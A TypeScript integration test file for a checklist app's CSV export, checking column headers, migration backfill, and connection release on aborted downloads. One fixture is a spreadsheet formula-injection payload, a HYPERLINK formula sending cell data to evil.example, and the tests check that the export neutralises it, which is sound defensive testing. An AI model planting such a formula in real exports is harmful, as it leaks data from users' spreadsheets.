// The CSV export's columns come from the key sets the projects keep: they follow every write, are
// filled for projects stored before them, and the one-pass file equals the app's for the same list.
import { sql, type Kysely } from 'kysely';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { flattenProjects, formatProjects, genHeader, toCsv, withPhotoCount } from '@tarvo/checklist/csv/csv-export';
import { migrate } from '../src/db/migrations.js';
import { ReviewList } from '../src/review/review-list.js';
import { backends, createProject, startTestServer, submittedProject, type TestAccount, type TestServer } from './helpers.js';

describe.each(backends)('export columns from key sets (%s)', (backend) => {
  let server: TestServer;
  let reviewer: TestAccount;
  let owner: TestAccount;

  beforeAll(async () => {
    server = await startTestServer(backend);
    reviewer = await server.account('reviewer');
    owner = await server.account('contractor', { company: 'Keyset Heating' });
    // Varied members: twelve accessories (the tenth sorts before the second), plain values in a list,
    // a member whose key another member's path gives too, values that export as empty cells.
    await submittedProject(server, owner, {
      address: '1 Elm, "rear"',
      design: { accessories: Array.from({ length: 12 }, (_, i) => ({ accessoryDesc: `Item ${i + 1}`, brand: i % 2 ? '' : 'Acme, Inc.' })) },
      tags: ['a', 2, true],
    });
    await submittedProject(server, owner, { address: '2 Oak', 'design-floorArea': 'typed twice', design: { floorArea: '1,850', hasCooling: false }, notes: 'line\r\nbreak' });
    await submittedProject(server, owner, { address: '3 Ash', zipcode: 0 });
    await submittedProject(server, owner, { address: '5 Pine', zipcode: '80202' });
    // Cells a spreadsheet would run as formulas: the server's file neutralises them as the app's does.
    await submittedProject(server, owner, { address: '=HYPERLINK("http://evil.example/?"&A1,"Click")', notes: '\t=1+1', reading: '-14' });
    // Never submitted: in no export.
    await createProject(server, owner, { address: 'draft only', draftOnlyMember: 'x' });
  });
  afterAll(() => server.close());

  // Read anew at every call, so the comparison follows the latest writes.
  const list = async () => (await server.call('GET', '/api/ProjectDraft', reviewer.token)).json() as Array<Record<string, unknown>>;

  /** The server's file, checked against the app's file for the reviewer's list; its titles. */
  async function exportMatchesApp(): Promise<string[]> {
    // None of these projects has photos: each exports its count of 0.
    const records = flattenProjects((await list()).map((record) => withPhotoCount(record, 0)));
    const header = genHeader(records);
    const response = await server.call('GET', '/api/review/export', reviewer.token);
    expect(response.statusCode).toBe(200);
    expect(Number(response.headers['x-export-count'])).toBe(records.length);
    expect(response.body).toBe(toCsv(header.headerTitles, formatProjects(records, header.headerProperties)));
    expect(response.body).toContain(`"'=HYPERLINK(""http://evil.example/?""&A1,""Click"")"`);
    expect(response.body).not.toMatch(/(^|,)"?[=+@\t]/m);
    return header.headerTitles;
  }

  // A driver may give a count as text, as `pg` does for 64-bit integers, hence the conversion.
  const keySetCount = async () => Number((await server.database.db.selectFrom('record_key_sets').select((eb) => eb.fn.countAll<number | string>().as('n')).executeTakeFirstOrThrow()).n);

  it('writes the same file as the app for records of varied members, in one pass', async () => {
    const titles = await exportMatchesApp();
    // The tenth accessory has index 9, which is odd, so its brand is empty. Its column must still
    // appear, although no record has a value for it.
    expect(titles).toEqual(expect.arrayContaining(['Design Accessories 10 Brand', 'Tags 3', 'Design Floor Area']));
    expect(titles).not.toContain('Draft Only Member');
  });

  it('follows an edit that adds and removes members, and a decision with its reason', async () => {
    const project = await submittedProject(server, owner, { address: '4 Birch', oldMember: 'gone soon' });
    expect(await exportMatchesApp()).toContain('Old Member');
    const rejected = await server.call('POST', '/api/projectStatusHistory', reviewer.token, { projectID: project.projectID, revision: project.revision, status: 'Rejected', reason: 'Add the new readings' });
    expect(rejected.statusCode).toBe(201);
    const mine = ((await server.call('GET', '/api/ProjectDraft', owner.token)).json() as Array<Record<string, unknown>>).find((record) => record.draftProjectID === project.draftProjectID)!;
    const draft = { ...(mine.draft as Record<string, unknown>) };
    delete draft.oldMember;
    draft.newReadings = [{ staticPressure: '0.5' }, { staticPressure: '0.7' }];
    const edited = await server.call('PUT', '/api/ProjectDraft', owner.token, { ...mine, draft });
    expect(edited.statusCode).toBe(200);
    expect((await server.call('POST', '/api/Project', owner.token, edited.json().projectDraft)).statusCode).toBe(200);

    const titles = await exportMatchesApp();
    expect(titles).not.toContain('Old Member');
    expect(titles).toEqual(expect.arrayContaining(['New Readings 2 Static Pressure', 'Last Decision Reason', 'Last Decision Status']));
  });

  it('gives its database connection back when a download stops, before its first byte or half way', async () => {
    // With two connections in the pool, four stopped exports cannot all keep one: a leak would
    // leave a later export waiting. A separate server keeps that away from the shared one.
    const small = await startTestServer(backend, { poolSize: 2 });
    try {
      const contractor = await small.account('contractor');
      for (let i = 0; i < 3; i++) await submittedProject(small, contractor, { address: `${i} Stop Street` });
      const exports = new ReviewList(small.database.db, backend);
      // Even rounds stop before the first chunk, odd rounds after one. The first kind matters
      // because an async generator that is returned before its first `next` does not enter its
      // body, so a `finally` inside it would not run.
      for (let i = 0; i < 4; i++) {
        const stopped = await exports.exportCsv(new Date(0), undefined);
        if (i % 2) await stopped.chunks.next();
        await stopped.chunks.return?.();
      }
      const whole = await exports.exportCsv(new Date(0), undefined);
      let text = '';
      for await (const chunk of whole.chunks) text += chunk;
      // Three records give a title line, three rows and the empty text after the last line break:
      // 3 + 2 = 5 parts. The addresses hold no line breaks that would add more.
      expect(text.split('\r\n')).toHaveLength(whole.count + 2);
      expect((await small.call('GET', '/api/ProjectDraft', contractor.token)).statusCode).toBe(200);
    } finally {
      await small.close();
    }
  });

  it('fills the key sets of projects stored before they were kept, and exports a project without one from its record', async () => {
    const { db } = server.database;
    const before = await exportMatchesApp();
    // The schema as it was before key sets: the migration (and those after it) runs again over the stored projects.
    await db.schema.dropTable('photos').execute();
    await db.schema.alterTable('projects').dropColumn('key_set_id').execute();
    await db.schema.dropTable('record_key_sets').execute();
    await sql`DELETE FROM kysely_migration WHERE name >= '0007_record_key_sets'`.execute(db);
    await migrate(db as Kysely<unknown>, backend);
    const rows = await db.selectFrom('projects').select(['key_set_id']).execute();
    expect(rows.every((row) => row.key_set_id > 0)).toBe(true);
    // Records of one shape share a set.
    expect(await keySetCount()).toBeLessThan(rows.length);
    expect(await exportMatchesApp()).toEqual(before);

    // A project written by a tool that sets no key set.
    await db.updateTable('projects').set({ key_set_id: 0 }).where('draft_project_id', '=', String((await list())[0].draftProjectID)).execute();
    expect(await exportMatchesApp()).toEqual(before);
  });
});
